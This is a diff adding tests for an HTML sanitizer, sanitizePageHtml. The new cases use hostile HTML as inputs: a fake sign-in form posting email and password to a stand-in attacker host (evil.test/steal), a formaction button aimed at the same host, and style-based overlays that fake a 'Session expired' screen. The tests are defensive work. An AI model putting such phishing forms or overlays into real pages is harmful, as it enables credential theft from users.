@@ -15,4 +15,35 @@ describe('sanitizePageHtml', () => {
     expect(doc.querySelector('img')?.getAttribute('onerror')).toBeNull();
     expect(doc.querySelector('a')?.getAttribute('href')).toBeNull();
   });
+
+  it.each([
+    [
+      'a form with its fields and button',
+      '<form action="https://evil.test/steal" method="post"><input name="email"><input type="password" name="password"><textarea></textarea><select><option>a</option></select><button type="submit">Sign in</button></form>',
+      'form, input, textarea, select, option, button',
+    ],
+    ['a style sheet', '<style>body{display:none}</style><p>x</p>', 'style'],
+    [
+      'a style attribute',
+      '<div style="position:fixed;inset:0;z-index:9999">Session expired</div>',
+      '[style]',
+    ],
+    ['a lone submit button', '<button formaction="https://evil.test">Go</button>', 'button, [formaction]'],
+  ])('drops %s', (_name, html, selector) => {
+    const doc = new DOMParser().parseFromString(sanitizePageHtml(html), 'text/html');
+    expect(doc.querySelectorAll(selector)).toHaveLength(0);
+  });
+
+  it('keeps the text of a dropped style box and opens links outside the app', () => {
+    const out = sanitizePageHtml(
+      '<div style="position:fixed">Session expired</div><a href="https://autolune.test/terms">Terms</a><a name="top">Top</a>',
+    );
+    const doc = new DOMParser().parseFromString(out, 'text/html');
+    expect(doc.body.textContent).toContain('Session expired');
+    const [link, anchor] = doc.querySelectorAll('a');
+    expect(link.getAttribute('href')).toBe('https://autolune.test/terms');
+    expect(link.getAttribute('target')).toBe('_blank');
+    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
+    expect(anchor.hasAttribute('target')).toBe(false);
+  });
 });
